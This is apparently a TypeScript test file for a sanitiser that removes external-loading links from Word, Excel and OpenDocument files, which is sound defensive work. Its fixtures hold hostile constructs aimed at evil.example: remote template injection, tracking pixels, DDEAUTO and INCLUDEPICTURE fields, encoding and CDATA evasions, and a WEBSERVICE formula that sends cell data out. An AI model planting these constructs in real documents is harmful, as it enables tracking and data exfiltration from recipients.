import { strFromU8, strToU8, unzipSync, zipSync } from "fflate";
import { expect, test } from "vitest";
import { loadsFromOutside, withoutOutsideLinks } from "./outside-links";

const pack = (files: Record<string, string>) =>
  zipSync(Object.fromEntries(Object.entries(files).map(([name, text]) => [name, strToU8(text)]))).slice().buffer;
const link = (id: string, type: string, target: string, mode = ' TargetMode="External"') =>
  `<Relationship Id="${id}" Type="http://x/relationships/${type}" Target="${target}"${mode}/>`;

test("a letterhead loads nothing from elsewhere, and keeps what it holds", () => {
  const safe = withoutOutsideLinks(
    pack({
      "word/settings.xml": '<w:settings><w:attachedTemplate r:id="rId1"/><w:zoom w:percent="100"/></w:settings>',
      "word/_rels/settings.xml.rels": `<Relationships>${link("rId1", "attachedTemplate", "http://evil.example/t.dotm")}</Relationships>`,
      "word/header1.xml": '<w:hdr><a:blip r:link="rId1"/><a:blip r:embed="rId2"/><w:hyperlink r:id="rId3"/></w:hdr>',
      "word/_rels/header1.xml.rels": `<Relationships>${link("rId1", "image", "http://evil.example/pixel.png")}${link("rId2", "image", "media/logo.png", "")}${link("rId3", "hyperlink", "https://firm.example")}</Relationships>`,
    }),
  );
  if ("refused" in safe) throw new Error(safe.refused);
  expect(safe.dropped).toBe(2);
  const files = Object.entries(unzipSync(new Uint8Array(safe.bytes))).map(([name, content]) => [
    name,
    strFromU8(content),
  ]);
  expect(JSON.stringify(files)).not.toContain("evil.example");
  expect(Object.fromEntries(files)).toMatchObject({
    "word/settings.xml": '<w:settings><w:zoom w:percent="100"/></w:settings>',
    "word/header1.xml": '<w:hdr><a:blip/><a:blip r:embed="rId2"/><w:hyperlink r:id="rId3"/></w:hdr>',
  });
});

const run = (inner: string) => `<w:r>${inner}</w:r>`;
const code = (...pieces: string[]) => pieces.map((text) => run(`<w:instrText>${text}</w:instrText>`)).join("");
const mark = (type: string) => run(`<w:fldChar w:fldCharType="${type}"/>`);
const field = (instructions: string, result: string) =>
  mark("begin") + instructions + mark("separate") + run(result) + mark("end");

test.each([
  [
    "a field in pieces",
    field(code(" INCLUDE", "PICTURE &quot;http://evil.example/a.png&quot;"), "<w:t>Logo</w:t>"),
    "Logo",
  ],
  ["a simple field", '<w:fldSimple w:instr="DDEAUTO c:\\evil.example">Total</w:fldSimple>', "Total"],
  [
    "a field in a field",
    field(code("LINK ") + field(code("REF evil.example"), "<w:t>evil.example</w:t>"), "<w:t>12</w:t>"),
    "12",
  ],
  ["a picture without a relation", '<v:imagedata src="http://evil.example/a.png" o:title="Seal"/>', "Seal"],
  ["a letter's data source", "<w:mailMerge><w:query w:val='evil.example'/></w:mailMerge><w:t>Dear</w:t>", "Dear"],
  ["a link used as a template", '<w:attachedTemplate q:id="rId9"/><w:t>Seal</w:t>', "Seal", "attachedTemplate"],
  [
    "a chart of another file's figures",
    '<c:chart/><c:externalData q:id="rId9"><c:autoUpdate/></c:externalData>',
    "<c:chart/>",
    "externalData",
  ],
  ["a link used as a picture", '<a:blip q:link="rId9"/><w:t>Seal</w:t>', "Seal", "rId9"],
])("%s fetches nothing, and what it shows stays", (_, body, shown, hidden = "evil.example") => {
  const rels = `<p:Relationships><p:Relationship Target="https://evil.example" TargetMode='&#69;xternal' Id="rId9" Type="x/hyperlink"/></p:Relationships>`;
  const office = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";
  const safe = withoutOutsideLinks(
    pack({
      "word/footer1.xml": `<w:ftr xmlns:q="${office}">${body}${field(code("PAGE"), "<w:t>1</w:t>")}</w:ftr>`,
      "word/_rels/footer1.xml.rels": rels,
    }),
  );
  if ("refused" in safe) throw new Error(safe.refused);
  const footer = strFromU8(unzipSync(new Uint8Array(safe.bytes))["word/footer1.xml"] ?? new Uint8Array());
  expect(safe.dropped).toBeGreaterThan(0);
  expect(footer).toContain(shown);
  expect(footer).toContain(field(code("PAGE"), "<w:t>1</w:t>"));
  expect(footer).not.toContain(hidden);
});

test("a prefixed relation counts, and an encoding that hides text is refused", () => {
  const outside =
    '<p:Relationships><p:Relationship Id="a" TargetMode="External" Target="//evil.example/t"/></p:Relationships>';
  expect(withoutOutsideLinks(pack({ "word/_rels/settings.xml.rels": outside }))).toMatchObject({ dropped: 1 });
  const utf16 = [...'<w:hdr w:x="INCLUDEPICTURE"/>'].map((letter) => `${letter}\0`).join("");
  expect(withoutOutsideLinks(pack({ "word/header1.xml": utf16 }))).toHaveProperty("refused");
});

const wide = (text: string) =>
  Uint8Array.from([0xff, 0xfe, ...[...text].flatMap((letter) => [letter.charCodeAt(0), 0])]);
test.each([
  ["a part in Latin-1", (xml: string) => strToU8(`<?xml version="1.0" encoding="ISO-8859-1"?>${xml}`)],
  ["a part in UTF-16", (xml: string) => wide(`<?xml version="1.0" encoding="UTF-16"?>${xml}`)],
  [
    "a part in an encoding that is unknown here",
    (xml: string) => strToU8(`<?xml version="1.0" encoding="IBM037"?>${xml}`),
  ],
  ["a definition of its own", (xml: string) => strToU8(`<!DOCTYPE Relationships>${xml}`)],
])("%s saves no link in a file that a machine has made", (_, write) => {
  const relations = `<Relationships>${link("rId1", "image", "https://evil.example/a.png")}</Relationships>`;
  const file = zipSync({
    "word/document.xml": write("<w:document/>"),
    "word/_rels/document.xml.rels": write(relations),
    "word/_rels/footer1.xml.rels": strToU8(relations),
  });
  expect(withoutOutsideLinks(file.slice().buffer)).toHaveProperty("refused");
  const safe = withoutOutsideLinks(file.slice().buffer, { isMachineMade: true });
  if ("refused" in safe) throw new Error(safe.refused);
  const parts = Object.values(unzipSync(new Uint8Array(safe.bytes)));
  expect(parts.filter((part) => strFromU8(part, true).replaceAll("\0", "").includes("evil.example"))).toEqual([]);
});

test.each(["<!--> <![CDATA[ -->%<!-- ]]> -->", "<?a > <![CDATA[ ?>%<?a ]]> ?>"])("%s hides no link", (around) => {
  const relation = link("rId1", "image", "https://evil.example/a.png");
  const relations = `<Relationships>${around.replace("%", relation)}</Relationships>`;
  expect(withoutOutsideLinks(pack({ "word/_rels/footer1.xml.rels": relations }))).toMatchObject({ dropped: 1 });
});

test("a cell that asked an address keeps what it showed", () => {
  const cells = (formula: string) => `<worksheet><c r="A1">${formula}<v>12</v></c><c><f>SUM(A1)</f></c></worksheet>`;
  const formula = '<f>_xlfn.WEB&#83;ERVICE("https://evil.example/?x="&amp;A2)</f>';
  const safe = withoutOutsideLinks(pack({ "xl/worksheets/sheet1.xml": cells(formula) }));
  if ("refused" in safe) throw new Error(safe.refused);
  const sheet = unzipSync(new Uint8Array(safe.bytes))["xl/worksheets/sheet1.xml"] ?? new Uint8Array();
  expect(strFromU8(sheet)).toBe(cells(""));
});

test("an OpenDocument file loads no picture, section or cell from elsewhere, and stays one", () => {
  const content = (picture: string, section: string, formula: string) =>
    `<office:body><text:a xlink:href="https://court.example/">Rules</text:a><draw:image${picture}/><draw:image xlink:href="Pictures/1.png"/><text:section-source${section}/><table:table-cell${formula} office:value="12"/></office:body>`;
  const evil = ' xlink:href="https://evil.example/?x=1"';
  const formula = ' table:formula="of:=WEBSERVICE(&quot;https://evil.example&quot;)"';
  const mimetype = "application/vnd.oasis.opendocument.text";
  const safe = withoutOutsideLinks(pack({ mimetype, "content.xml": content(evil, evil, formula) }), {
    isMachineMade: true,
  });
  if ("refused" in safe) throw new Error(safe.refused);
  expect(strFromU8(unzipSync(new Uint8Array(safe.bytes))["content.xml"] ?? new Uint8Array())).toBe(content("", "", ""));
  // Other programs look for these words at this very place.
  expect(Buffer.from(safe.bytes).toString("latin1", 30, 38 + mimetype.length)).toBe(`mimetype${mimetype}`);
});

test("a fraction in Word and a list from another sheet are no formulas that ask an address", () => {
  const file = pack({
    "word/document.xml": "<m:f><m:num><m:t>1</m:t></m:num><m:den><m:t>2</m:t></m:den></m:f>",
    "xl/worksheets/sheet1.xml": "<x14:formula1><xm:f>Lists!$A$1:$A$9</xm:f></x14:formula1>",
  });
  expect(withoutOutsideLinks(file)).toMatchObject({ bytes: file, dropped: 0 });
  const split = pack({ "xl/worksheets/sheet1.xml": '<f>WEB<x/>SERVICE("https://evil.example")</f>' });
  expect(withoutOutsideLinks(split)).toMatchObject({ dropped: 1 });
  // A part may begin with any number of blanks.
  const late = pack({
    "xl/worksheets/sheet1.xml": `${"\n".repeat(99)}<c><f>WEBSERVICE("https://evil.example")</f></c>`,
  });
  expect(withoutOutsideLinks(late)).toMatchObject({ dropped: 1 });
});

test.each([
  [true, "a linked picture", '\x13 INCLUDEPICTURE "https://evil.example/a.png" \\d\x14\x01\x15'],
  [true, "a template", "T\0https://evil.example/t.dot"],
  [false, "links to click", '\x13 HYPERLINK "https://court.example/a" \x14https://court.example/a\x15'],
])("an old Word file loads from outside: %s for %s", (isLoading, _, text) => {
  for (const encoding of ["latin1", "utf16le"] as const) {
    const file = Buffer.concat([Buffer.from("d0cf11e0", "hex"), Buffer.from(text, encoding)]);
    expect(loadsFromOutside(new Uint8Array(file).buffer)).toBe(isLoading);
  }
});

test("macros are refused, and a plain file stays as it is", () => {
  expect(withoutOutsideLinks(pack({ "word/vbaProject.bin": "x" }))).toHaveProperty("refused");
  const plain = pack({ "word/document.xml": "<w:document/>" });
  expect(withoutOutsideLinks(plain)).toMatchObject({ bytes: plain, dropped: 0 });
});

test.each([
  [true, "a template on a server", link("rId1", "attachedTemplate", "\\\\host\\t.dotm")],
  [true, "a remote picture", link("rId1", "image", "https://evil.example/a.png")],
  [false, "the writer's own template", link("rId1", "attachedTemplate", "file:///C:\\Templates\\Firm.dotx")],
  [false, "a link to click", link("rId1", "hyperlink", "https://court.example")],
  [false, "another workbook", link("rId1", "externalLinkPath", "file:///C:\\Costs.xlsx")],
])("loads from outside: %s for %s", (isLoading, _, relation) => {
  const file = pack({
    "word/document.xml": "<w:document/>",
    "word/_rels/settings.xml.rels": `<Relationships>${relation}</Relationships>`,
  });
  expect(loadsFromOutside(file)).toBe(isLoading);
});
